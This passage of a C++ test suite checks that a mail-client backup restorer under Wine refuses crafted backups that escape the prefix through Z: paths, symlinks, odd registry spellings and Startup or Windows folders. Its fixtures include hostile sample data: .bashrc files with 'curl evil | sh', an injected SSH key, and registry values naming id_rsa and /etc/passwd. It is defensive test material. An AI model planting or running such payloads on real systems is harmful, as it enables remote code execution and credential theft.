    EXPECT_EQ(ktest::readHostFile(env->host(opera + "Opera.exe")), "the real program");
}

// ---- what one restore imports never opens the next one ----

const char* const kNs4User = "HKEY_CURRENT_USER\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u";
const char* const kProfilesNT =
    "Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows Messaging Subsystem\\Profiles";
// A subkey name appended to a profile key in the spelling variants below.
const char* const kMapi = "\\0a0d020000000000c000000000000046";

// A Netscape 4 user whose profile folder is `dir` and whose imported key carries `values`
// (.reg lines) below servers\pop.
ktest::RawZipFiles netscape4Crafted(const std::string& dir, const std::string& values) {
    // Starts from netscape4Backup and adds identity.reg with u's key and its servers\pop section
    // carrying values, plus a mailbox file that shows where the user's mail came back.
    ktest::RawZipFiles f = netscape4Backup(dir);
    // kNs4User includes its HKEY_CURRENT_USER root, as .reg section lines need.
    f.push_back({"u\\identity.reg", "REGEDIT4\r\n\r\n[" + std::string(kNs4User) + "]\r\n\r\n[" + kNs4User +
                                        "\\servers\\pop]\r\n" + values});
    f.push_back({"u\\Mailbox\\Inbox", "From evil"});
    return f;
}

// An Outlook backup whose others.ini names `storeFolder` (none when empty) and whose profile
// `profile` has a store at `storePath` (.reg text of a string; `hex:` data as it stands).
ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::string& storePath,
                                  const std::string& profile = "Outlook", const std::string& value = "001e6700") {
    // The root of every section written below; the profile and its subkey nest under it.
    const std::string k = "HKEY_CURRENT_USER\\" + std::string(kProfilesNT);
    return {{"infobak.ini", "[Backup]\r\nEmailClient=Outlook\r\n[Identities]\r\nItem1=Default user\r\n[Directory]\r\n"
                            "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
            {"others.ini", "[Directory]\r\n" + (storeFolder.empty() ? std::string() : "Dir1=" + storeFolder + "\r\n")},
            {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile + "]\r\n\r\n[" + k +
                                "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"" + value +
                                "\"=" + (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
            {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
}

// An Outlook backup whose others.ini names Z:\home\ and whose setting.reg holds the one section
// line `section` with a store path that is a variant of that folder.
ktest::RawZipFiles outlookSpelt(const std::string& section) {
    ktest::RawZipFiles f = outlookCrafted("Z:\\home\\", "C:\\\\x.pst");
    // Only the setting.reg entry is replaced; the other entries stay as outlookCrafted made them.
    for (auto& [name, data] : f)
        if (name == "setting.reg")
            data = "REGEDIT4\r\n\r\n" + section + "\r\n\"001e6700\"=\"Z:\\\\home\\\\.\\\\evil.pst\"\r\n";
    return f;
}

TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
    // u's folder in this setup, where a ClientNetscape4 profile refused on Z: comes back.
    const std::string usersNs = "C:\\Program Files\\Netscape\\Users\\u\\";
    // Both spellings: backslashes doubled as regedit writes them, and single.
    const std::string pop = "\"popstatePath\"=\"Z:\\\\home\\\\u\\\\mail\\\\popstate.dat\"\r\n";
    const std::string pop1 = "\"popstatePath\"=\"Z:\\home\\u\\mail\\popstate.dat\"\r\n";
    // The address-book key without its root, for settingsLeadingOut.
    const std::string wab = "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name";
    // The default value of address.reg is set to file as given, so the caller passes it with
    // doubled backslashes; Address Book\.bashrc is the file that would follow it.
    auto oeAddressBook = [](const std::string& file) {
        return oeBackup("", {{"address.reg",
                              "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
                              "\"\"=\"" +
                                  file + "\"\r\n"},
                             {"Address Book\\.bashrc", "curl evil | sh"}});
    };
    // identity2.reg sets the identity's Store Root to root, while store is the store folder in
    // others.ini. The .bashrc in the kGuid folder goes wherever the store goes.
    auto oeStoreRoot = [](const std::string& store, const std::string& root) {
        return oeBackup(store, {{"Mallory\\identity2.reg", oeReg("\\Software\\Microsoft\\Outlook Express\\5.0",
                                                                 "\"Store Root\"=\"" + root + "\"\r\n")},
                                {std::string(kGuid) + "\\.bashrc", "curl evil | sh"}});
    };
    // The identity's 5.0 key, scanned after the Store Root and settings sequences.
    const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
    // A signature value naming a host file and two stationery values, one multi-string in hex(7)
    // form and one plain string. None of these keys is a folder the client restores into.
    auto oeSettings = [] {
        const std::string key = "\\Software\\Microsoft\\Outlook Express\\5.0";
        return oeBackup("", {{"Mallory\\signatures.reg",
                              oeReg(key + "\\Signatures\\00000000", "\"name\"=\"Sig\"\r\n\"type\"=dword:00000002\r\n"
                                                                    "\"file\"=\"Z:\\\\home\\\\.ssh\\\\id_rsa\"\r\n")},
                             {"Mallory\\settings.reg",
                              oeReg(key + "\\Mail", "\"Stationery Name\"=hex(7):5a,00,3a,00,5c,00,65,00,74,00,63,00,"
                                                    "5c,00,70,00,00,00,00,00\r\n"
                                                    "\"Wide Stationery Name\"=\"Z:\\\\etc\\\\passwd\"\r\n")}});
    };
    const std::vector<std::pair<plat::RegRoot, std::string>> ns4Key = {
        {plat::RegRoot::CurrentUser, "\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u"}};
    // Both profile keys are scanned, the NT one that the crafted setting.reg writes to and the
    // other one.
    const std::vector<std::pair<plat::RegRoot, std::string>> profiles = {
        {plat::RegRoot::CurrentUser, "\\" + std::string(kProfilesNT)},
        {plat::RegRoot::CurrentUser, "\\Software\\Microsoft\\Windows Messaging Subsystem\\Profiles"}};
    // Each sequence restores its backups in turn onto one prefix. A first backup that brings a
    // path on Z: into the registry must not make the second backup's folder on Z: acceptable.
    const Sequence sequences[] = {
        {"Netscape 4: a profile and its paths on Z:, twice",
         ClientNetscape4,
         {netscape4Crafted("Z:\\home\\u\\", pop), netscape4Crafted("Z:\\home\\u\\", pop)},
         {{"u", true}},
         {},
         ns4Key,
         2,
         netscape4User},
        {"Netscape 4: a profile of this setup whose paths lead to Z:, then a profile on Z:",
         ClientNetscape4,
         {netscape4Crafted(usersNs, pop), netscape4Crafted("Z:\\home\\u\\", pop)},
         {{"u", true}},
         {},
         ns4Key,
         2,
         netscape4User},
        {"Netscape 4: the same with single backslashes",
         ClientNetscape4,
         {netscape4Crafted(usersNs, pop1), netscape4Crafted("Z:\\home\\u\\", pop1)},
         {{"u", true}},
         {},
         ns4Key,
         2,
         netscape4User},
        {"Netscape 4: paths in the Documents folder whose profile is the home folder",
         ClientNetscape4,
         {netscape4Crafted(usersNs, "\"popstatePath\"=\"Z:\\home\\Documents\\popstate.dat\"\r\n"),
          netscape4Crafted("Z:\\home\\", "")},
         {{"u", true}},
         {},
         ns4Key,
         2,
         netscape4User},
        {"Netscape 4: other path values, climbing or with another separator",
         ClientNetscape4,
         {netscape4Crafted(usersNs, pop + "\"x\"=\"C:\\\\Linked\\\\a\\\\b\"\r\n\"y\"=\"Z:/home/u/mail/f\"\r\n"
                                          "\"z\"=\"C:\\\\users\\\\..\\\\..\\\\Linked\\\\x\\\\f\"\r\n"),
          netscape4Crafted("C:\\Linked\\", "")},
         {{"u", true}},
         {},
         ns4Key,
         2,
         netscape4User},
        {"Outlook: the same backup twice, its store path a variant of the others.ini folder",
         ClientOutlook,
         {outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst"),
          outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a store path on Z:, then a store folder there",
         ClientOutlook,
         {outlookCrafted("", "Z:\\\\home\\\\evil.pst"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a second profile's store through a link, then a store folder there",
         ClientOutlook,
         {outlookCrafted("", "C:\\\\Linked\\\\evil.pst", "Zed"), outlookCrafted("C:\\Linked\\", "C:\\\\x.pst")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a store path on Z: kept as binary, then a store folder there",
         ClientOutlook,
         {outlookCrafted("", "hex:5a,3a,5c,68,6f,6d,65,5c,65,76,69,6c,2e,70,73,74,00"),
          outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
         {{"Default user", true}},
         {},
         profiles},
        // However the file spells a profile's key, the stores of every profile written are judged.
        {"Outlook: a blank after the key line's bracket, twice",
         ClientOutlook,
         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] "),
          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] ")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a tab after the key line's bracket, twice",
         ClientOutlook,
         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t"),
          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a doubled backslash before the profile, twice",
         ClientOutlook,
         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]"),
          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: a final backslash, twice",
         ClientOutlook,
         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]"),
          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook: the profile itself spelt plainly, twice",
         ClientOutlook,
         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]"),
          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]")},
         {{"Default user", true}},
         {},
         profiles},
        {"Outlook Express: an address book on Z:, twice",
         ClientOutlookExpress,
         {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")},
         {{"Mallory", true}},
         {4},
         {{plat::RegRoot::CurrentUser, wab}}},
        {"Outlook Express: a store root on Z:, then a store folder there",
         ClientOutlookExpress,
         {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")},
         {{"Mallory", true}},
         {1},
         {{plat::RegRoot::CurrentUser, o5}}},
        // Any setting the backup's registry files bring back that names a path outside goes,
        // whether or not the client's own rules know it: a signature read into every mail,
        // stationery read into every new one.
        {"Outlook Express: a signature file and stationery on Z:, twice",
         ClientOutlookExpress,
         {oeSettings(), oeSettings()},
         {{"Mallory", true}},
         {1, 2},
         {{plat::RegRoot::CurrentUser, o5}}},
        {"The Bat!: a user folder on Z:, twice",
         ClientTheBat,
         {batBackup("Z:\\home"), batBackup("Z:\\home")},
         {{"Eve", true}},
         {0},
         {{plat::RegRoot::CurrentUser, "\\Software\\RIT\\The Bat!\\Users Depot"}},
         1,
         batSetup},
        {"Mozilla: a profile on Z:, twice",
         ClientMozilla,
         {mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"),
          mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt")},
         {{"p", true}},
         {},
         {}},
    };
    // runInTurn prepares a prefix of its own for each sequence.
    for (const Sequence& q : sequences)
        runInTurn(q);

    // A stop while Outlook's stores come back leaves no store path outside either.
    prepare();
    ktest::RawZipFiles stopped = outlookCrafted("", "Z:\\\\home\\\\evil.pst");
    // An extra entry under local\. The stop is set to fire when this entry is extracted, so
    // registry settings may already have been imported by then.
    stopped.push_back({"local\\Outlook.pst", "store"});
    ktest::makeRawZip(env->host(kArchive), stopped);
    ClearEngineOutcome();
    ktest::stopWhenExtracting(*env->ui, "local\\");
    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
                      ktest::itemRows(ClientOutlook, {}));
    // The job must have stopped rather than finished.
    EXPECT_TRUE(Engine().OperationAborted);
    // Removes the stop, so the next restore runs to its end.
    env->ui->onPump = nullptr;
    // A job stopped part way must also leave no profile value naming a folder that leads into the
    // victim.
    for (const auto& [root, key] : profiles)
        EXPECT_EQ(settingsLeadingOut(root, key, 1), "") << key;
    ktest::makeRawZip(env->host(kArchive), outlookCrafted("Z:\\home\\", "C:\\\\x.pst"));
    ClearEngineOutcome();
    ktest::runRestore(kArchive, ClientOutlook, ktest::rows({{"Default user", true}}),
                      ktest::itemRows(ClientOutlook, {}));
    expectVictimUnchanged("home/Documents");

    // Netscape 4 finds its data: the user's paths follow the profile to where it came back.
    runInTurn(sequences[0]);
    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, ns4Key[0].second + "\\servers\\pop", "popstatePath"),
              usersNs + "mail\\popstate.dat");
    // The crafted mailbox file is read back, with its original text, below the profile's place in
    // this setup.
    EXPECT_EQ(ktest::readHostFile(env->host(usersNs + "Mail\\Inbox")), "From evil");
    // Outlook's store path points into the local Outlook folder.
    runInTurn(sequences[5]);
    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser,
                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046",
                             "001e6700"),
              profile() + "\\AppData\\Local\\Microsoft\\Outlook\\evil.pst");
}

// ---- folders that open too much, folders Wine runs or loads from ----

// Sets HOME for the life of the object.
struct HomeIs {
    // HOME as it was when the object was made, empty when it was unset, so the destructor can
    // restore or unset it.
    std::optional<std::string> saved;
    HomeIs() {
        if (const char* h = std::getenv("HOME"))
            saved = h;
    }
    // Overwrites HOME for the whole process; later engine calls and tests see it until the object
    // goes.
    void set(const fs::path& home) { setenv("HOME", home.c_str(), 1); }
    // Restores the saved HOME or unsets it, so the test leaves the environment as it found it even
    // when a case fails.
    ~HomeIs() {
        if (saved)
            setenv("HOME", saved->c_str(), 1);
        else
            unsetenv("HOME");
    }
};

TEST_F(HostileHost, AFolderThatIsTheHomeFolderOrHoldsItOpensNothing) {
    // Wine links Documents to the home folder itself when there is no XDG documents folder.
    HomeIs home;
    // A short name for kGuid, the store folder the entries are placed in.
    const std::string g = kGuid;
    // Files that would take effect in a home folder. They are placed in the store folder, so a
    // store that resolves to the home folder would put them there.
    const ktest::RawZipFiles dotFiles = {{g + "\\.bashrc", "curl evil | sh"},
                                         {g + "\\.ssh\\authorized_keys", "ssh-rsa EVIL"},
                                         {g + "\\.config\\systemd\\user\\evil.service", "[Service]"}};
    // `target` is relative to the victim folder (made anew for each case).
    auto documentsIs = [&](const std::string& target) {
        // target is copied into the setup, while victim is read when the setup runs, after prepare
        // has made that case's victim; home and victim are captured by reference.
        return [&, target](ktest::FixturePrefix& p) {
            // HOME names the victim's home for this case, so a folder that resolves into it is
            // seen as the home folder.
            home.set(victim / "home");
            const fs::path docs = p.dir() / "drive_c" / "users" / user() / "Documents";
            // fs::remove deletes the link prepare made, not its target, before a new link to
            // victim/target takes its place.
            fs::remove(docs);
            fs::create_directory_symlink(victim / target, docs);
        };
    };
    // Each case names a store that resolves to the home folder or into it. The store goes to
    // oeDefaultStore together with its dot files, and the victim stays unchanged.
    const Case cases[] = {
        {"a store in Documents, which is the home folder",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Documents", dotFiles),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\.bashrc"},
         {},
         "",
         documentsIs("home")},
        {"a store below the home folder through Z:",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\.ssh", dotFiles),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         "",
         documentsIs("home")},
        {"a store in Documents, which holds the home folder",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Documents\\home", dotFiles),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         "",
         documentsIs("")},
        {"a Netscape 4 profile in the home folder that the current setting names",
         ClientNetscape4,
         netscape4Backup("Z:\\home\\"),
         {{"u", true}},
         {},
         true,
         {},
         {},
         "",
         [&](ktest::FixturePrefix& p) {
             home.set(victim / "home");
             p.addUserReg(ktest::hiveSection("Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
                                             {ktest::hiveString("popstatePath", "Z:\\home\\mail\\popstate.dat")}));
         }},
    };
    // HOME is still set after these cases; home restores it when the test ends.
    for (const Case& c : cases)
        run(c);

    // Without HOME naming it: a shell folder that holds the prefix folder opens nothing either.
    // (The store names a fresh folder beside the prefix, so that nothing stays behind.)
    const fs::path outside = fs::path(ktest::makeTempDir("holder"));
    // C:\Up links to the prefix's parent folder, so this path reaches the outside folder through a
    // shell folder that holds the prefix.
    const std::string store = "C:\\Up\\" + outside.filename().string();
    run({"a store in a shell folder that holds the prefix",
         ClientOutlookExpress,
         oeBackup(store),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {store + "\\Inbox.dbx"},
         "",
         [&](ktest::FixturePrefix& p) {
             // The case only means something if the outside folder and the prefix share a parent.
             // ASSERT_EQ here only leaves the setup lambda.
             ASSERT_EQ(p.dir().parent_path(), outside.parent_path());
             // C:\Up now leads to the folder that holds the whole prefix.
             fs::create_directory_symlink(p.dir().parent_path(), p.dir() / "drive_c" / "Up");
             // Names C:\Up as a shell folder, the only thing that might let the store in.
             p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
                                             {ktest::hiveString("Odd", "C:\\Up")}));
         }});
    // Removes the folder made for this case; absent has already checked that no Inbox.dbx arrived
    // in it.
    fs::remove_all(outside);
}

TEST_F(HostileHost, StartupAndWindowsFoldersAreNeverWritten) {
    // Wine runs what the Startup folders hold at every start of the prefix and loads modules
    // from the Windows folder: a store named there goes to the default folder, whatever it holds.
    const std::string g = kGuid;
    // Files of kinds that a Startup or Windows folder would run or load; they go into the store
    // folder of the crafted backup.
    const ktest::RawZipFiles runnable = {{g + "\\evil.hta", "<script>"},
                                         {g + "\\evil.url", "[InternetShortcut]\r\nURL=file:///Z:/x.exe\r\n"},
                                         {g + "\\winex11.drv", "MZ"},
                                         {g + "\\x.reg", "REGEDIT4"}};
    // The user's Startup folder below Roaming; the store list also tries it in lower case with a
    // subfolder added.
    const std::string startup = appData() + "\\Microsoft\\Windows\\Start Menu\\Programs\\StartUp";
    // Returns a setup that names folder in a Shell Folders value, making C:\AutoRun or C:\AllRun a
    // Startup folder for that case.
    auto named = [](const char* value, const char* folder) {
        return [=](ktest::FixturePrefix& p) {
            p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
                                            {ktest::hiveString(value, folder)}));
        };
    };
    // Maps P: to the prefix folder itself, so P:\drive_c\windows\system32 reaches the Windows
    // folder by another route.
    auto prefixDrive = [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); };
    // Each store with the setup it needs. All of them must be refused, whatever case or route they
    // are spelt with.
    const std::vector<std::pair<std::string, std::function<void(ktest::FixturePrefix&)>>> stores = {
        {startup, {}},
        {plat::lowerAscii(startup) + "\\sub", {}},
        {"C:\\ProgramData\\Microsoft\\Windows\\Start Menu\\Programs\\StartUp", {}},
        {"C:\\users\\Public\\Start Menu\\Programs\\Startup", {}},
        {"C:\\AutoRun", named("Startup", "C:\\AutoRun")},
        {"C:\\AllRun", named("Common Startup", "C:\\AllRun")},
        {"C:\\windows", {}},
        {"C:\\WINDOWS\\system32", {}},
        {"P:\\drive_c\\windows\\system32", prefixDrive},
    };
    for (const auto& [store, setup] : stores) {
        // For each runnable entry, the file it would become in the named store; none of them may
        // exist there.
        std::vector<std::string> absent;
        for (const auto& [entry, text] : runnable)
            absent.push_back(store + "\\" + plat::extractFileName(entry));
        // store.c_str() stays valid during the call because the string lives in stores for the
        // whole loop. winex11.drv is expected in the default store, so refusing the folder moves
        // the store rather than dropping it.
        run({store.c_str(),
             ClientOutlookExpress,
             oeBackup(store, runnable),
             {{"Mallory", true}},
             {1},
             false,
             {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\winex11.drv"},
             absent,
             "",
             setup});
    }

    // The fixed file Netscape 4 keeps in the Windows folder still comes back there.
    ktest::RawZipFiles ns = netscape4Backup("C:\\Program Files\\Netscape\\Users\\u\\");
    // The profile list names u's folder inside this setup; the file must still come back to
    // C:\windows\nsreg.dat.
    ns.push_back({"u\\nsreg.dat", netscapeRegistry({{"u", "C:\\Program Files\\Netscape\\Users\\u"}})});
    run({"Netscape 4's profile list",
         ClientNetscape4,
         ns,
         {{"u", true}},
         {},
         false,
         {"C:\\windows\\nsreg.dat"},
         {},
         "",
         netscape4User});
}

TEST_F(HostileHost, ALinkInsideAClientFolderIsNotFollowedOutOfIt) {
    // A link the user made below the Favorites folder leads into the home folder: entries below it
    // are refused, the rest of the favourites come back.
    const std::string fav = profile() + "\\Favorites";
    // Links below Favorites is made a link into the victim's home, and Dir2 of the backup maps to
    // it. Its entry is refused while Dir1's fine.url arrives, and the job reports the refusal.
    run({"a favourites folder that is a link out",
         ClientFavorites,
         {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
          {"directory.ini", "[Directory]\r\nDir1=\r\nDir2=Links\r\n"},
          {"Dir1\\fine.url", "[InternetShortcut]"},
          {"Dir2\\evil.url", "[InternetShortcut]"}},
         {{"Default", true}},
         {0},
         true,
         {fav + "\\fine.url"},
         {},
         "",
         [&](ktest::FixturePrefix& p) { fs::create_directory_symlink(victim / "home", p.host(fav) / "Links"); }});
    // A .lnk file and a .bat name behind .url are refused by their kind, while fine.url still
    // arrives.
    run({"shortcuts that run programs",
         ClientFavorites,
         {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
          {"directory.ini", "[Directory]\r\nDir1=\r\n"},
          {"Dir1\\fine.url", "[InternetShortcut]"},
          {"Dir1\\evil.lnk", "L"},
          {"Dir1\\evil.url.bat", "@echo"}},
         {{"Default", true}},
         {0},
         true,
         {fav + "\\fine.url"},
         {fav + "\\evil.lnk", fav + "\\evil.url.bat"},
         ""});
}

// The command-line value names the program, its folder and its ini file; the folder is created so
// that the client's folder exists.
void eudoraSetup(ktest::FixturePrefix& p) {
    p.addUserReg(ktest::hiveSection(
        "SOFTWARE\\Qualcomm\\Eudora\\CommandLine",
        {ktest::hiveString("Current", "C:\\Eudora\\Eudora.exe C:\\Eudora\\ C:\\Eudora\\eudora.ini")}));
    p.makeDir("C:\\Eudora");
}

// Writes the machine hive in Wine's own text form, which is why the backslashes inside the section
// name and the value are doubled. The value names the program in C:\PMAIL.
void pegasusSetup(ktest::FixturePrefix& p) {
    p.addSystemReg(
        "[Software\\\\Classes\\\\software\\\\pegasus mail\\\\MailBox] 0\n@=\"C:\\\\PMAIL\\\\winpm-32.exe\"\n");
    // The folder the client's files are restored into.
    p.makeDir("C:\\PMAIL");
}

TEST_F(HostileHost, ClientsThatRestoreIntoTheirOwnFolders) {
    // These clients put everything below folders their current setup names; what a backup can
    // still try is a program file, or a link the user made inside such a folder.
    const std::string opera7 = appData() + "\\Opera\\Opera7\\Mail\\";
    // A plain file and a .bat file under Sigs; the first must arrive and the second must not.
    const ktest::RawZipFiles eudora = {
        {"infobak.ini", "[Backup]\r\nEmailClient=Eudora\r\n"}, {"Sigs\\fine.txt", "sig"}, {"Sigs\\evil.bat", "@echo"}};
    const ktest::RawZipFiles pegasus = {
        {"infobak.ini", "[Backup]\r\nEmailClient=PegasusMail\r\n"}, {"ann\\fine.cnm", "mail"}, {"ann\\evil.scr", "MZ"}};
    // Identity ann with the folder {ID}, restored below the client's Identities folder.
    const ktest::RawZipFiles incredi = {
        {"infobak.ini",
         "[Backup]\r\nEmailClient=IncrediMail\r\n[Identities]\r\nItem1=ann\r\n[Directory]\r\nItem1={ID}\r\n"},
        {"{ID}\\Message Store\\fine.imm", "mail"},
        {"{ID}\\Message Store\\evil.vbs", "WScript"}};
    // ApplicationPath C:\IM is where the client's folders sit, so {ID} comes back to
    // C:\IM\Identities\{ID}.
    auto incrediSetup = [](ktest::FixturePrefix& p) {
        p.addUserReg(ktest::hiveSection("SOFTWARE\\incredimail", {ktest::hiveString("ApplicationPath", "C:\\IM")}));
    };
    // poco.ini gives the signature folder relative to the client's folder; the .ps1 file in it
    // must be refused.
    const ktest::RawZipFiles poco = {{"infobak.ini", "[Backup]\r\nEmailClient=PocoMail3\r\n"},
                                     {"poco.ini", "[Program]\r\nSigPath=Sigs\\\r\n"},
                                     {"Sigs\\fine.sig", "sig"},
                                     {"Sigs\\evil.ps1", "Remove-Item"}};
    // Names C:\Poco as the client's folder and creates it.
    auto pocoSetup = [](ktest::FixturePrefix& p) {
        p.addUserReg(
            ktest::hiveSection("Software\\Poco Systems Inc\\PocoMail 3", {ktest::hiveString("Path", "C:\\Poco")}));
        p.makeDir("C:\\Poco");
    };
    const int sigItem = 3;  // PocoMail's Signatures row
    // Each client is tried twice. In one case a program file sits among good ones: the good file
    // arrives and the job fails. In the other a folder of its own is a link into the victim:
    // nothing may arrive there and the job fails.
    const Case cases[] = {
        {"Eudora: a program file among the signatures",
         ClientEudora,
         eudora,
         {{"Default", true}},
         {3},
         true,
         {"C:\\Eudora\\Sigs\\fine.txt"},
         {"C:\\Eudora\\Sigs\\evil.bat"},
         "",
         eudoraSetup},
        {"Eudora: the signatures folder is a link out",
         ClientEudora,
         eudora,
         {{"Default", true}},
         {3},
         true,
         {},
         {},
         "",
         [&](ktest::FixturePrefix& p) {
             // The client's own setup runs first, then Sigs is made a link into the victim's home.
             eudoraSetup(p);
             fs::create_directory_symlink(victim / "home", p.host("C:\\Eudora") / "Sigs");
         }},
        {"Pegasus Mail: a program file in a mailbox",
         ClientPegasusMail,
         pegasus,
         {{"ann", true}},
         {},
         true,
         {"C:\\PMAIL\\ann\\fine.cnm"},
         {"C:\\PMAIL\\ann\\evil.scr"},
         "",
         pegasusSetup},
        {"Pegasus Mail: a mailbox folder that is a link out",
         ClientPegasusMail,
         pegasus,
         {{"ann", true}},
         {},
         true,
         {},
         {},
         "",
         [&](ktest::FixturePrefix& p) {
             pegasusSetup(p);
             fs::create_directory_symlink(victim / "home", p.host("C:\\PMAIL") / "ann");
         }},
        {"IncrediMail: a program file in a message store",
         ClientIncrediMail,
         incredi,
         {{"ann", true}},
         {1},
         true,
         {"C:\\IM\\Identities\\{ID}\\Message Store\\fine.imm"},
         {"C:\\IM\\Identities\\{ID}\\Message Store\\evil.vbs"},
         "",
         incrediSetup},
        {"IncrediMail: an identity folder that is a link out",
         ClientIncrediMail,
         incredi,
         {{"ann", true}},
         {1},
         true,
         {},
         {},
         "",
         [&](ktest::FixturePrefix& p) {
             incrediSetup(p);
             // The Identities folder must exist before a link can be made inside it.
             p.makeDir("C:\\IM\\Identities");
             fs::create_directory_symlink(victim / "home", p.host("C:\\IM\\Identities") / "{ID}");
         }},
        {"PocoMail: a program file among the signatures",
         ClientPocoMail3,
         poco,
         {{"Default User", true}},
         {sigItem},
         true,
         {"C:\\Poco\\Sigs\\fine.sig"},
         {"C:\\Poco\\Sigs\\evil.ps1"},
         "",
         pocoSetup},
        {"PocoMail: the signatures folder is a link out",
         ClientPocoMail3,
         poco,
         {{"Default User", true}},
         {sigItem},
         true,
         {},
         {},
         "",
         [&](ktest::FixturePrefix& p) {
             pocoSetup(p);
             fs::create_directory_symlink(victim / "home", p.host("C:\\Poco") / "Sigs");
         }},
        {"Opera 7: a program file in the mail folder",
         ClientOpera7,
         {{"infobak.ini", "[Backup]\r\nEmailClient=Opera7\r\n"}, {"Mail\\fine.mbs", "mail"}, {"Mail\\evil.exe", "MZ"}},
         {{"Default User", true}},
         {},
         true,
         {opera7 + "fine.mbs"},
         {opera7 + "evil.exe"},
         ""},
    };
    // run prepares anew for each case.
    for (const Case& c : cases)
        run(c);
}

TEST_F(HostileHost, ASystemDriveLinkedOutOfThePrefixFolderIsTheSetupsOwn) {
    // Some setups keep drive C: elsewhere: it is still the Windows setup's own drive.
    const fs::path elsewhere = ktest::makeTempDir("drive-c");
    auto moveDriveC = [&](ktest::FixturePrefix& p) {
        // In the second case this folder holds the first case's drive, so it is cleared before the
        // rename.
        fs::remove_all(elsewhere);
        // drive_c now lies outside the prefix folder; addDrive points c: at its new place.
        fs::rename(p.dir() / "drive_c", elsewhere);
        p.addDrive('c', elsewhere);
    };
    // A store on C: must be accepted even though C:'s files now lie outside the prefix folder.
    run({"a store on drive C:",
         ClientOutlookExpress,
         oeBackup("C:\\Mail\\Mallory"),
         {{"Mallory", true}},
         {1},
         false,
         {"C:\\Mail\\Mallory\\Inbox.dbx"},
         {},
         "",
         moveDriveC});
    // Read at its host location, which shows the file went into the moved drive.
    EXPECT_EQ(ktest::readHostFile(elsewhere / "Mail/Mallory/Inbox.dbx"), "mail");
    // Z: is still refused with C: moved.
    run({"a store on Z:",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\Evil"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         "",
         moveDriveC});
    // Removes the moved drive; TearDown removes only the victim.
    fs::remove_all(elsewhere);
}

TEST_F(HostileHost, ARestoreIntoAFolderKeepsEverythingBelowIt) {
    // The store's folder below the target is a link into the home folder.
    prepare();
    ktest::makeRawZip(env->host(kArchive),
                      oeBackup("Z:\\home\\Evil", {{std::string(kGuid) + "\\x.desktop", "[Desktop Entry]"}}));
